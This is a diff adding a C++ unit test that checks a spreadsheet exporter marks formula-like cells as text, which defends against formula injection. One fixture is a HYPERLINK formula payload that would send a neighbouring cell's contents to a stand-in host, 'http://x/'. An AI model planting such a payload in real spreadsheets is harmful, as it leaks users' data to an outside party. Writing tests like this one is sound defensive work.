@@ -186,5 +186,54 @@ TEST(WriteXlsDocument, EscapesCellsAndTitlesSoTheyOpenAsTheListShowsThem) {
     }
 }
 
+struct FormulaCase {
+    const char* name;
+    Text text;
+    bool markedAsText;
+};
+
+const FormulaCase kFormulaCases[] = {
+    {"a sum", "=1+1", true},
+    {"a link that would leak the neighbouring cell", "=HYPERLINK(\"http://x/?\"&A1,\"go\")", true},
+    {"a leading plus", "+1+1", true},
+    {"a leading minus", "-A1", true},
+    {"a leading at sign", "@SUM(A1)", true},
+    {"blanks before the sign", " \t=1+1", true},
+    {"a sign and a unit", Gbk("-0.35元"), true},
+    {"a dash alone", "-", true},
+    {"a negative number", "-0.35", false},
+    {"a number with a plus", "+5", false},
+    {"a negative percentage", "-12.5%", false},
+    {"an exponent", "-1e3", false},
+    {"a number after a blank", " -5", false},
+    {"a sign inside the text", "a=1", false},
+    {"a full-width minus", Gbk("－1"), false},
+    {"Chinese text", Gbk("连衣裙"), false},
+    {"an empty cell", "", false},
+};
+
+TEST(WriteXlsDocument, MarksCellsThatWouldBeReadAsFormulasAsTextCells) {
+    const std::string textFormat = R"(mso-number-format:"\@"' sdnum="2052;0;@">)";
+    for (const FormulaCase& c : kFormulaCases) {
+        SCOPED_TRACE(c.name);
+        std::string written;
+        for (const char ch : c.text)
+            written += ch == '&' ? std::string("&amp;") : std::string(1, ch);
+        const std::string title = c.markedAsText
+                                      ? "  <td width=40 style='width:30pt;" + textFormat
+                                      : std::string("  <td width=40 style='width:30pt'>");
+        const std::string first = c.markedAsText
+                                      ? "  <td height=19 style='height:14.25pt;" + textFormat
+                                      : std::string("  <td height=19 style='height:14.25pt'>");
+        const std::string other = c.markedAsText ? "<td style='" + textFormat : std::string("<td>");
+
+        const std::string generated = Generated({{c.text, 40}, {"t", 40}}, {{c.text, c.text}});
+        EXPECT_NE(generated.find(title + written + "</td>\r\n"), std::string::npos) << "title";
+        EXPECT_NE(generated.find(first + written + "</td>\r\n" + other + written + "</td>\r\n"),
+                  std::string::npos)
+            << "cells";
+    }
+}
+
 } // namespace
 } // namespace dalmiro
